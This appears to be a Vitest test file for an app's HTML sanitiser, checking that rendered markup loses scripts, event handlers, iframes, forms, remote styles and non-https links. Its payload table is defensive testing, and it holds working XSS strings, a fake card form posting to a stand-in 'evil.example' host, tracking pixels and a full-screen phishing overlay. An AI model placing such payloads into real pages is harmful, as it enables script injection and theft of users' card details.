import { fireEvent, render, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { AppConfig } from '../../constants/app_config';
import { urlLauncher } from '../../services/platform/url_launcher';
import { cleanHtml, HtmlView, keptStyle } from './html_view';

const MEDIA = 'https://media.example';
let mediaBase = '';
beforeEach(() => {
  mediaBase = AppConfig.mediaBase;
  AppConfig.mediaBase = MEDIA;
});
afterEach(() => {
  AppConfig.mediaBase = mediaBase;
  vi.restoreAllMocks();
});

const OUTSIDE = 'https://evil.example';

// [case, payload, what is left of it]
const PAYLOADS: [string, string, string][] = [
  [
    'a form posting elsewhere',
    `<form action="${OUTSIDE}/take" method="post"><input name="card" value="4111"><select><option>x</option></select><textarea>t</textarea><button type="submit">Pay</button></form>`,
    'xtPay',
  ],
  ['a button outside a form', '<button formaction="https://evil.example" onclick="alert(1)">Go</button>', 'Go'],
  [
    'a fixed overlay',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired, enter your card</div>',
    '<div>Session expired, enter your card</div>',
  ],
  ['a url() background beside a colour', `<p style="background-image:url(${OUTSIDE}/t.gif);color:#c00">Sale</p>`, '<p style="color: #c00">Sale</p>'],
  ['a url() hidden in a kept property', `<p style="color:url(${OUTSIDE}/x);font-weight:url(${OUTSIDE}/y)">a</p>`, '<p>a</p>'],
  ['a split url() background', `<p style="color: red; background: url('${OUTSIDE}/a;b')">a</p>`, '<p style="color: red">a</p>'],
  [
    'size, transform and importance',
    '<h2 style="transform:scale(40);width:100vw;height:100vh;font-size:90px;text-align:center;font-weight:bold !important">Big</h2>',
    '<h2 style="text-align: center">Big</h2>',
  ],
  ['an iframe', `<p>a</p><iframe src="${OUTSIDE}" srcdoc="<script>alert(1)</script>"></iframe>`, '<p>a</p>'],
  ['an object and an embed', `<object data="${OUTSIDE}/x.swf"></object><embed src="${OUTSIDE}/x.swf">b`, 'b'],
  [
    'an svg with a script',
    '<svg onload="alert(1)"><script>alert(2)</script><a xlink:href="javascript:alert(3)"><text>x</text></a><foreignObject><img src=x onerror=alert(4)></foreignObject></svg>c',
    'c',
  ],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=${OUTSIDE}">d`, 'd'],
  ['a base address', `<base href="${OUTSIDE}/"><a href="/pay">e</a>`, '<a>e</a>'],
  ['a style sheet link', `<link rel="stylesheet" href="${OUTSIDE}/x.css"><link rel="prefetch" href="${OUTSIDE}/y">f`, 'f'],
  ['a style element', '<style>#root{display:none}</style><p>g</p>', '<p>g</p>'],
  ['a script and a handler', '<script>alert(1)</script><p onmouseover="alert(2)">h</p>', '<p>h</p>'],
  [
    'a srcset to another host',
    `<img src="/medias/a.png" srcset="${OUTSIDE}/a.png 2x" sizes="100vw" width="9999">`,
    `<img src="${MEDIA}/medias/a.png">`,
  ],
  ['a picture from another host', `<img src="${OUTSIDE}/pixel.gif" alt="x"><img src="http://media.example/a.png">`, ''],
  ['a data picture', '<img src="data:image/svg+xml,%3Csvg onload=alert(1)%3E">', ''],
  [
    'links that are not https',
    '<a href="javascript:alert(1)">1</a><a href="http://shop.example/">2</a><a href="/relative">3</a><a href="https://u:p@shop.example/">4</a>',
    '<a>1</a><a>2</a><a>3</a><a>4</a>',
  ],
  [
    'a link told to replace the page',
    '<a href="https://shop.example/x" target="_self" onclick="location=1">go</a>',
    '<a href="https://shop.example/x" target="_blank" rel="noopener noreferrer">go</a>',
  ],
  ['names and classes of the app', '<p id="root" class="app-root" name="x" data-testid="cart">i</p>', '<p>i</p>'],
  ['a dialog or details element', '<dialog open>j</dialog><details open><summary>k</summary></details>', 'jk'],
];

const ACTIVE = 'form, input, button, select, textarea, iframe, object, embed, style, link, meta, base, svg, script, dialog';

describe('sanitised HTML', () => {
  it.each(PAYLOADS)('%s is left harmless', (_case, payload, left) => {
    expect(cleanHtml(payload)).toBe(left);
    render(<HtmlView html={payload} testId="html" />);
    const box = screen.getByTestId('html');
    expect(box.querySelectorAll(ACTIVE)).toHaveLength(0);
    for (const el of Array.from(box.querySelectorAll('[style]')))
      expect(el.getAttribute('style')).toMatch(/^(?:(?:color|font-weight|text-align): [^;()]*(?:\([^()]*\))?(?:; )?)+$/);
    for (const img of Array.from(box.querySelectorAll('img'))) expect(new URL(img.src).origin).toBe(MEDIA);
    for (const a of Array.from(box.querySelectorAll('a[href]'))) {
      expect([new URL(a.getAttribute('href')!).protocol, a.getAttribute('target')]).toEqual(['https:', '_blank']);
    }
  });

  it('keeps the text structure as it came', () => {
    const html =
      '<h3>Steps</h3><ol><li><b>Wash</b> <i>well</i></li></ol><p dir="rtl" style="color:rgb(0, 128, 0);text-align:right">ok<br>next</p><table><thead><tr><th colspan="2">Per 100 g</th></tr></thead><tbody><tr><td>Fat</td><td>3 g</td></tr></tbody></table><img src="/medias/r.png" alt="dish">';
    expect(cleanHtml(html)).toBe(
      html.replace('color:rgb(0, 128, 0);text-align:right', 'color: rgb(0, 128, 0); text-align: right').replace('/medias', `${MEDIA}/medias`),
    );
  });

  it.each([
    ['color:red', 'color: red'],
    ['COLOR: Red ; font-weight: 700', 'color: Red; font-weight: 700'],
    ['color: var(--cs-primary)', ''],
    ['color: expression(alert(1))', ''],
    ['color: re\\64', ''],
    ['font-weight: 950', ''],
    ['text-align: -webkit-center', ''],
    ['position: absolute; top: 0', ''],
  ])('style %j keeps %j', (style, kept) => {
    expect(keptStyle(style)).toBe(kept);
  });

  it.each([
    ['https://example.com/a', 1],
    ['http://example.com/a', 0],
    ['javascript:alert(1)', 0],
  ])('a tap on %s opens it outside %s times, never in the page', (href, opened) => {
    const launch = vi.spyOn(urlLauncher, 'launch').mockResolvedValue();
    render(<HtmlView html={`<a href="${href}">go</a>`} />);
    const link = screen.getByText('go');
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    fireEvent(link, click);
    expect(click.defaultPrevented).toBe(true);
    expect(launch).toHaveBeenCalledTimes(opened);
  });
});
